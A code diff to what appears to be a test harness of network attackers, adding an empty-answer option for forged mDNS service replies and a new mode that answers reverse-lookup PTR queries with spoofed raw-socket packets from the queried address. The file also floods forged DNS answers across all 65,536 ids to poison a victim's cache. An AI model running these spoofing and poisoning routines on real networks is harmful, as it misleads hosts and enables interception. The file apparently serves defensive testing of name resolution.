@@ -24,7 +24,8 @@ and prints "ready" once it listens.
         "sources" (any addresses, another host's among them) at once: the service-type question with
         _workstation._tcp, the _workstation._tcp question with one instance per name of "names" (a list per source:
         [{"label_hex": ..., "a": "198.18.x.y" | null}]) and its SRV record, and, with "answer_a", every A question
-        heard on the group for one of those names, with the address "answer_a" names.
+        heard on the group for one of those names, with the address "answer_a" names. With "empty": true it answers
+        the service-type question with no record at all.
     neighbourhood_attackers.py forge-wsd SOURCE COUNT OWN
         Answers every Probe (heard on the group through its own address OWN) at once with COUNT computer endpoints
         without XAddrs, its source forged to be SOURCE.
@@ -35,6 +36,10 @@ and prints "ready" once it listens.
         Whenever it is asked at its own address it has learnt a port of the asker: through a raw socket it floods
         that port with answers from "victim":5353, one for every id of the 65,536, each the A records of the names
         "forged" at "victim"'s address for the question "forged"[0] A. Every flood adds a line to "log".
+    neighbourhood_attackers.py forge-reverse OWN LOG
+        Hears the mDNS group through its own address OWN and answers every reverse question (PTR of
+        d.c.b.a.in-addr.arpa) heard there at once, through a raw socket, from a.b.c.d:5353, the address asked, with
+        the question as asked and the name "forged-d.local". Every forged answer adds a line to LOG.
 
 Every answer goes back to the asker's address and port with its transaction or message id.
 """
@@ -245,7 +250,10 @@ def serve_forged_mdns(config):
             instances.append((source, [f"f{s}x{i}".encode()] + WORKSTATION,
                               [bytes.fromhex(target["label_hex"]), b"local"], target.get("a")))
     for ident, labels, qtype, peer in asked(udp_socket(5353, group_on=config["group_on"])):
-        if qtype == TYPE_PTR and same(labels, SERVICES):
+        if qtype == TYPE_PTR and same(labels, SERVICES) and config.get("empty"):
+            for source in sources:
+                raw.sendto(forged_datagram(source, 5353, peer, message(ident, 0x8400, labels, qtype, [])), (peer[0], 0))
+        elif qtype == TYPE_PTR and same(labels, SERVICES):
             for source in sources:
                 forged_records(raw, source, peer, ident, labels, qtype, [record(labels, TYPE_PTR, name(WORKSTATION))])
         elif qtype == TYPE_PTR and same(labels, WORKSTATION):
@@ -341,6 +349,21 @@ def serve_forged_guess(config):
                 log.write(f"flooded {peer[0]}:{peer[1]}\n")
 
 
+def serve_forged_reverse(own, log):
+    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)  # we write the IP header
+    for ident, labels, qtype, peer in asked(udp_socket(5353, group_on=own)):
+        if qtype != TYPE_PTR or len(labels) != 6 or not same(labels[4:], [b"in-addr", b"arpa"]):
+            continue
+        try:
+            address = socket.inet_ntoa(bytes(int(label) for label in reversed(labels[:4])))
+        except ValueError:
+            continue
+        target = [b"forged-" + labels[0], b"local"]
+        forged_records(raw, address, peer, ident, labels, qtype, [record(labels, TYPE_PTR, name(target))])
+        with open(log, "a", encoding="utf-8") as out:
+            out.write(f"forged {address} to {peer[0]}:{peer[1]}\n")
+
+
 def main():
     kind, args = sys.argv[1], sys.argv[2:]
     if kind == "mdns":
@@ -356,6 +379,8 @@ def main():
             serve_forged_mdns(json.load(config))
     elif kind == "forge-wsd":
         serve_forged_wsd(args[0], int(args[1]), args[2])
+    elif kind == "forge-reverse":
+        serve_forged_reverse(args[0], args[1])
     elif kind == "forge-guess":
         with open(args[0], encoding="utf-8") as config:
             serve_forged_guess(json.load(config))
